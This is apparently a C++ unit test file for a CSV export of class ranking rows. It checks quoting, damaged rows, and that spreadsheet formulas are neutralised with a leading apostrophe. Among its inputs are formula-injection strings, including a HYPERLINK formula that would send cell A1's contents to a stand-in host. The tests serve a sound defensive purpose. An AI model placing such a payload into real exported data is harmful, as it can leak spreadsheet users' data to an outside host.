// CSV rows: the six fields as stored after the rank, RFC 4180 quotes where needed, formulas
// kept from running, and the whole file of a class against its golden copy.

#include "evaluation/csv.h"
#include "evaluation/ranglistendaten.h"
#include "gemeinsam/dateien.h"

#include <gtest/gtest.h>

#include <string>

namespace fribo {
namespace {

TEST(Csv, EachRowHoldsTheRankAndTheSixStoredFields) {
    struct TFall {
        const char* Zeile;
        const char* Zeile_csv;
    };
    const TFall Faelle[] = {
        {"Lena;4;18;1250;85,71;14.12.2024 11:13:05",
         "7;Lena;4;18;1250;85,71;14.12.2024 11:13:05\r\n"},
        {"Ömer;3;15;990;100;31.12.2024", "7;Ömer;3;15;990;100;31.12.2024\r\n"},
        {"Ann \"Blitz\";3;1;20;7;d", "7;\"Ann \"\"Blitz\"\"\";3;1;20;7;d\r\n"},
        {"\"\";1;2;3;4;5", "7;\"\"\"\"\"\";1;2;3;4;5\r\n"},
        {"\nTim;1;2;3;4;5", "7;\"\nTim\";1;2;3;4;5\r\n"},
        {"Ann;1;2;3;4;14.12.2024 \"heute\"", "7;Ann;1;2;3;4;\"14.12.2024 \"\"heute\"\"\"\r\n"},
        {"Kaputt;x;7", "7;Kaputt;x;7;;;\r\n"},
        {"nur ein Name", "7;nur ein Name;;;;;\r\n"},
        {"Max;1;2;3;4;5;sieben;acht", "7;Max;1;2;3;4;5\r\n"},
        {" Max ; 1 ;2;3;4,50;5", "7; Max ; 1 ;2;3;4,50;5\r\n"},
        {";;;;;", "7;;;;;;\r\n"},
        // Text a spreadsheet would run as a formula gets an apostrophe; numbers keep their
        // sign, and a number field that does not read is text.
        {"=1+1;1;2;3;4;5", "7;'=1+1;1;2;3;4;5\r\n"},
        {"@SUMME(1+1);1;2;3;4;5", "7;'@SUMME(1+1);1;2;3;4;5\r\n"},
        {"+49 170;1;2;3;4;5", "7;'+49 170;1;2;3;4;5\r\n"},
        {"-Tim;-3;1;-20;-1,5;5", "7;'-Tim;-3;1;-20;-1,5;5\r\n"},
        {"Tab;1;-x;3;=4;-", "7;Tab;1;'-x;3;'=4;'-\r\n"},
        {"=\"A\";1;2;3;4;5", "7;\"'=\"\"A\"\"\";1;2;3;4;5\r\n"},
        // Some spreadsheets strip leading white space before they look for a formula: a
        // space, a no-break space, a tab or a line feed (the file's lines end at CR).
        {" =HYPERLINK(\"http://x.example/?n=\"&A1);1;2;3;4;5",
         "7;\"' =HYPERLINK(\"\"http://x.example/?n=\"\"&A1)\";1;2;3;4;5\r\n"},
        {"\xC2\xA0=1+1;1;2;3;4;5", "7;'\xC2\xA0=1+1;1;2;3;4;5\r\n"},
        {"\n=1+1;1;2;3;4;5", "7;\"'\n=1+1\";1;2;3;4;5\r\n"},
        {"\t+49 170;1;2;3;4;5", "7;'\t+49 170;1;2;3;4;5\r\n"},
        {" \xC2\xA0\t\n @A1;1;2;3;4;5", "7;\"' \xC2\xA0\t\n @A1\";1;2;3;4;5\r\n"},
        {"Ann;1;2;3;4; -1", "7;Ann;1;2;3;4;' -1\r\n"},
        {"Ann;1;2;3;4;\n=1", "7;Ann;1;2;3;4;\"'\n=1\"\r\n"},
        {"Ann; 1;x ;\t+3; -1,5 ;\xC2\xA0-2", "7;Ann; 1;x ;'\t+3; -1,5 ;'\xC2\xA0-2\r\n"},
        // White space before other text, a formula sign further in, and a lone first byte
        // of a no-break space stay as they are.
        {"\tTab;1;2;3;4;\t14.12.2024", "7;\tTab;1;2;3;4;\t14.12.2024\r\n"},
        {"\xC2\xA0Lena-Marie;1;2;3;4;5", "7;\xC2\xA0Lena-Marie;1;2;3;4;5\r\n"},
        {"a=b;1;2;3;4;14.12.2024 -1", "7;a=b;1;2;3;4;14.12.2024 -1\r\n"},
        {"\xC2=1;1;2;3;4;\xA0=1", "7;\xC2=1;1;2;3;4;\xA0=1\r\n"},
        {"   ;1;2;3;4;\xC2\xA0", "7;   ;1;2;3;4;\xC2\xA0\r\n"},
    };
    for (const TFall& Fall : Faelle) {
        SCOPED_TRACE(Fall.Zeile);
        std::string Ergebnis = "davor|";
        HaengeCsvZeileAn(Ergebnis, 7, LiesZeile(Fall.Zeile, ","));
        EXPECT_EQ(Ergebnis, std::string("davor|") + Fall.Zeile_csv);
    }
}

TEST(Csv, AClassFileGivesItsGoldenCsv) {
    // Umlauts, a name with double quotes, a damaged line, a result saved at midnight, and a
    // name that starts with the line feed of a file edited on Windows.
    const std::string Inhalt = testhilfen::LiesDatei(FRIBO_TESTDATEN "/klasse.txt");
    ASSERT_FALSE(Inhalt.empty());
    const TRanglistendaten Daten(Inhalt, TRegionaleEinstellungen::Deutsch());
    std::string Csv(CSV_KOPF);
    for (std::size_t i = 0; i < Daten.AnzahlZeilen(); ++i)
        HaengeCsvZeileAn(Csv, Daten.Zeile(i).Nummer, Daten.Felder(i));
    EXPECT_EQ(Csv, testhilfen::LiesDatei(FRIBO_TESTDATEN "/klasse.csv"));
}

} // namespace
} // namespace fribo
